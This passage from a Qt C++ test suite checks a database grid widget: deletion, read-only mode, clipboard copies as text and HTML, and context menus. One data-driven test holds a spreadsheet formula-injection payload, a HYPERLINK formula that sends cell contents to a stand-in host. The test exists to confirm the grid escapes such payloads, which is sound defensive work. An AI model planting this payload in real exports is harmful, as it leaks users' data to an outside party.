        QCOMPARE(m_errors.messages, QStringList());
    }

    void ctrlDeleteAsksFirst()
    {
        key(Qt::Key_Down);
        key(Qt::Key_Delete, Qt::ControlModifier);
        QCOMPARE(m_asked, 1);
        QCOMPARE(m_company->serverRows(QStringLiteral("DOCS")), 3);
        m_confirm = true;
        key(Qt::Key_Delete, Qt::ControlModifier);
        QCOMPARE(m_asked, 2);
        QCOMPARE(m_company->serverRows(QStringLiteral("DOCS")), 2);
        QCOMPARE(serverNumber(2), Value(QStringLiteral("<no such row>")));
        QCOMPARE(m_grid->model()->rowCount(), 2);
        QCOMPARE(cell(m_grid->currentIndex().row(), kNumber), QStringLiteral("103"));
        key(Qt::Key_Delete); // without Ctrl, nothing
        QCOMPARE(m_asked, 2);

        // The last row gone, its place shows blank.
        key(Qt::Key_Delete, Qt::ControlModifier);
        QTRY_VERIFY(shownAsPainted(m_grid->viewport()));
        key(Qt::Key_Delete, Qt::ControlModifier);
        QCOMPARE(m_company->serverRows(QStringLiteral("DOCS")), 0);
        QCOMPARE(m_grid->model()->rowCount(), 1);
        QCOMPARE(cell(0, kNumber), QString());
        QCOMPARE(indicator(0), int(DataGridModel::NoIndicator));
        QTRY_VERIFY(shownAsPainted(m_grid->viewport()));
        QTRY_VERIFY(shownAsPainted(m_grid->verticalHeader()->viewport()));
        QCOMPARE(m_errors.messages, QStringList());
    }

    void readOnlyGridChangesNothing()
    {
        m_grid->setReadOnly(true);
        m_confirm = true;
        m_grid->setCurrentIndex(m_grid->model()->index(0, kNumber));
        key(Qt::Key_Return); // the editor opens, but refuses every change
        QVERIFY(m_grid->cellEditor());
        QVERIFY(m_grid->cellEditor()->isReadOnly());
        type(QStringLiteral("9"));
        key(Qt::Key_Backspace);
        QCOMPARE(m_grid->cellEditor()->text(), QStringLiteral("101"));
        key(Qt::Key_Return);
        QVERIFY(!m_grid->cellEditor());
        type(QStringLiteral("9")); // typing opens nothing
        QVERIFY(!m_grid->cellEditor());
        key(Qt::Key_Insert);
        key(Qt::Key_Delete, Qt::ControlModifier);
        key(Qt::Key_End, Qt::ControlModifier);
        key(Qt::Key_Down);
        QVERIFY(m_table->eof());
        QCOMPARE(m_asked, 0);
        QCOMPARE(m_table->state(), DataSetState::Browse);
        QCOMPARE(m_grid->model()->rowCount(), 3);
        QCOMPARE(m_errors.messages, QStringList());
    }

    // What goes on the clipboard, by key and by menu, in both decimal forms: a cell's text alone, as
    // shown; a row, and the whole grid under its titles, as tab-separated cells and as an HTML table
    // whose numbers stand right. A field the table lacks copies blank; a text holding a tab or a quote
    // is quoted as spreadsheets read it, and escaped in the HTML.
    void copies_data()
    {
        QTest::addColumn<QChar>("separator");
        QTest::addColumn<QString>("how"); // a key, or the menu's entry
        QTest::addColumn<QString>("text");
        QTest::addColumn<QStringList>("html"); // no HTML at all when empty

        const QString titles = "Fecha\tFolio\tImporte\tCliente\tSeries";
        const QString row0 = "15/03/2026\t101\t1160\tÁngel\t", row2 = "17/03/2026\t103\t0.16\tCarla\t";
        const QString row1 = "16/03/2026 10:30:00\t102\t185.6\t\"Beto\t\"\"B&B\"\"\"\t";
        const QString html1 = "16/03/2026 10:30:00|>102|>185.6|Beto\t&quot;B&amp;B&quot;|";
        const QStringList htmlAll{"Fecha|>Folio|>Importe|Cliente|Series", "15/03/2026|>101|>1160|Ángel|", html1,
                                  "17/03/2026|>103|>0.16|Carla|"};
        auto comma = [](QString text) { return text.replace("185.6", "185,6").replace("0.16", "0,16"); };
        QStringList htmlComma;
        for (const QString &row : htmlAll)
            htmlComma << comma(row);

        QTest::newRow("Ctrl+C") << QChar('.') << "Ctrl+C"
                                << "185.6" << QStringList();
        QTest::newRow("Copiar celda, comma") << QChar(',') << "Copiar celda"
                                             << "185,6" << QStringList();
        QTest::newRow("Copiar fila") << QChar('.') << "Copiar fila" << row1 << QStringList{html1};
        QTest::newRow("Copiar fila, comma") << QChar(',') << "Copiar fila" << comma(row1) << QStringList{comma(html1)};
        QTest::newRow("Ctrl+Shift+C") << QChar('.') << "Ctrl+Shift+C"
                                      << QStringList{titles, row0, row1, row2}.join('\n') << htmlAll;
        QTest::newRow("Copiar todo, comma")
            << QChar(',') << "Copiar todo" << comma(QStringList{titles, row0, row1, row2}.join('\n')) << htmlComma;
    }
    void copies()
    {
        QFETCH(QChar, separator);
        QFETCH(QString, how);
        QFETCH(QString, text);
        QFETCH(QStringList, html);
        m_company->execute("UPDATE \"DOCS\" SET \"CardName\" = 'Beto' || char(9) || '\"B&B\"' WHERE \"DocEntry\" = 2");
        m_grid->setColumns({kColumns[kDate],
                            kColumns[kNumber],
                            kColumns[kTotal],
                            {QStringLiteral("CardName"), QStringLiteral("Cliente"), 80},
                            kColumns[kSeries]});
        bind(QStringLiteral("DOCS"));
        m_grid->setRegionalFormats(formatsWith(separator));
        QApplication::clipboard()->setText("before");
        clickCell(1, kTotal);
        QCOMPARE(m_table->recNo(), 1);
        if (how == "Ctrl+C")
            key(Qt::Key_C, Qt::ControlModifier);
        else if (how == "Ctrl+Shift+C")
            key(Qt::Key_C, Qt::ControlModifier | Qt::ShiftModifier);
        else
            contextMenu(m_grid->viewport(), m_grid->visualRect(m_grid->currentIndex()).center(), how);
        const QMimeData *copied = QApplication::clipboard()->mimeData();
        QCOMPARE(copied->text(), text);
        QCOMPARE(copied->hasHtml(), !html.isEmpty());
        if (!html.isEmpty()) {
            QCOMPARE(htmlRows(copied->html()), html);
            QVERIFY(copied->html().contains("charset=\"utf-8\""));
        }
        QCOMPARE(m_table->recNo(), 1);
        QCOMPARE(m_table->state(), DataSetState::Browse);
        QVERIFY(!m_grid->cellEditor());
        QCOMPARE(m_errors.messages, QStringList());
    }

    // A copied row pastes into a spreadsheet as it shows: a text the spreadsheet would run as a
    // formula goes as text behind an apostrophe, in the tab-separated text and in the HTML table
    // alike; numbers as the grid shows them stay numbers, in either regional form.
    void copiedFormulas_data()
    {
        QTest::addColumn<QString>("name");
        QTest::addColumn<QString>("text"); // the name's tab-separated cell
        QTest::addColumn<QString>("html"); // and its HTML cell
        QTest::newRow("hyperlink") << "=HYPERLINK(\"http://x.example/?d=\"&A1,\"Ver factura\")"
                                   << "\"'=HYPERLINK(\"\"http://x.example/?d=\"\"&A1,\"\"Ver factura\"\")\""
                                   << "'=HYPERLINK(&quot;http://x.example/?d=&quot;&amp;A1,&quot;Ver factura&quot;)";
        QTest::newRow("sum") << "=1+1"
                             << "'=1+1"
                             << "'=1+1";
        QTest::newRow("at") << "@SUM(A1:A9)"
                            << "'@SUM(A1:A9)"
                            << "'@SUM(A1:A9)";
        QTest::newRow("plus") << "+1"
                              << "'+1"
                              << "'+1";
        QTest::newRow("minus, a formula of digits") << "-1+2"
                                                    << "'-1+2"
                                                    << "'-1+2";
        QTest::newRow("negative number") << "-4.50"
                                         << "-4.50"
                                         << "-4.50";
        QTest::newRow("negative with groups") << "-1,234.50"
                                              << "-1,234.50"
                                              << "-1,234.50";
        QTest::newRow("negative, decimal comma") << "-1.234,50"
                                                 << "-1.234,50"
                                                 << "-1.234,50";
        QTest::newRow("dash") << "- guion"
                              << "'- guion"
                              << "'- guion";
        QTest::newRow("tab") << "\t=1+1"
                             << "\"'\t=1+1\""
                             << "'\t=1+1";
        QTest::newRow("carriage return") << "\r=1+1"
                                         << "\"'\r=1+1\""
                                         << "'\r=1+1";
        QTest::newRow("empty") << ""
                               << ""
                               << "";
        QTest::newRow("date") << "15/03/2026"
                              << "15/03/2026"
                              << "15/03/2026";
        QTest::newRow("equals inside") << "Total = 5"
                                       << "Total = 5"
                                       << "Total = 5";
    }
    void copiedFormulas()
    {
        QFETCH(QString, name);
        QFETCH(QString, text);
        QFETCH(QString, html);
        m_company->setText(QStringLiteral("DOCS"), QStringLiteral("CardName"), 2, name);
        m_grid->setColumns({kColumns[kNumber], {QStringLiteral("CardName"), QStringLiteral("Cliente"), 80}});
        bind(QStringLiteral("DOCS"));
        clickCell(1, 1);
        contextMenu(m_grid->viewport(), m_grid->visualRect(m_grid->currentIndex()).center(), "Copiar fila");
        const QMimeData *copied = QApplication::clipboard()->mimeData();
        QCOMPARE(copied->text(), "102\t" + text);
        QCOMPARE(htmlRows(copied->html()), QStringList{">102|" + html});
        QCOMPARE(m_errors.messages, QStringList());
    }

    // The menu: the copies, then what the grid's owner added. An empty table has no cell or row to
    // copy, and Ctrl+C leaves the clipboard alone; "Copiar todo" gives the titles. An open cell editor
    // keeps its own menu and its own Ctrl+C, which copies what is selected in it.
    void copyMenuAndEditor()
    {
        QAction owners(QStringLiteral("Exportar factura…"));
        m_grid->addAction(&owners);
        QSignalSpy triggered(&owners, &QAction::triggered);
        const QPoint onCell = m_grid->visualRect(m_grid->currentIndex()).center();
        QCOMPARE(contextMenu(m_grid->viewport(), onCell, QStringLiteral("Exportar factura…")),
                 QStringList({"Copiar celda", "Copiar fila", "Copiar todo", "", "Exportar factura…"}));
        QCOMPARE(triggered.size(), 1);

        bind(QStringLiteral("NONE"));
        focusGrid();
        QCOMPARE(contextMenu(m_grid->viewport(), onCell),
                 QStringList({"[Copiar celda]", "[Copiar fila]", "Copiar todo", "", "Exportar factura…"}));
        focusGrid();
        QApplication::clipboard()->setText("before");
        key(Qt::Key_C, Qt::ControlModifier);
        QCOMPARE(QApplication::clipboard()->text(), QStringLiteral("before"));
        key(Qt::Key_C, Qt::ControlModifier | Qt::ShiftModifier);
        QCOMPARE(QApplication::clipboard()->text(), QStringLiteral("Fecha\tFolio\tImporte\tReceiptNum\tSeries"));

        bind(QStringLiteral("DOCS"));
        m_grid->setCurrentIndex(m_grid->model()->index(0, kNumber));
        focusGrid();
        key(Qt::Key_Return);
        QLineEdit *editor = m_grid->cellEditor();
        QVERIFY(editor);
        editor->setSelection(0, 2);
        key(Qt::Key_C, Qt::ControlModifier);
        QCOMPARE(QApplication::clipboard()->text(), QStringLiteral("10"));
        const QStringList editorMenu = contextMenu(editor, QPoint(3, 3));
        QVERIFY2(!editorMenu.contains("Copiar fila") && editorMenu.size() > 3, qPrintable(editorMenu.join('|')));
        QCOMPARE(m_grid->cellEditor(), editor);
        QCOMPARE(m_errors.messages, QStringList());
    }

    void aGridOnAClosedTable()
    {
        m_table->close();
        QCOMPARE(m_grid->model()->rowCount(), 1);
        QCOMPARE(m_grid->model()->headerData(kNumber, Qt::Horizontal).toString(), QStringLiteral("Folio"));
        QCOMPARE(m_grid->horizontalHeader()->sectionSize(kTotal), 81);
        key(Qt::Key_Down);
        key(Qt::Key_Insert);
        type(QStringLiteral("1"));
        QCOMPARE(m_errors.messages, QStringList());
        QVERIFY(!m_table->active());
        m_table->open(); // and the rows come back when it opens
        QCOMPARE(m_grid->model()->rowCount(), 3);
        QCOMPARE(cell(2, kNumber), QStringLiteral("103"));
        QCOMPARE(indicator(0), int(DataGridModel::BrowseIndicator));
        QCOMPARE(m_grid->positionBar()->value(), 0);
    }
};

ORVANE_TEST_MAIN(TestDBGrid)
#include "tst_dbgrid.moc"
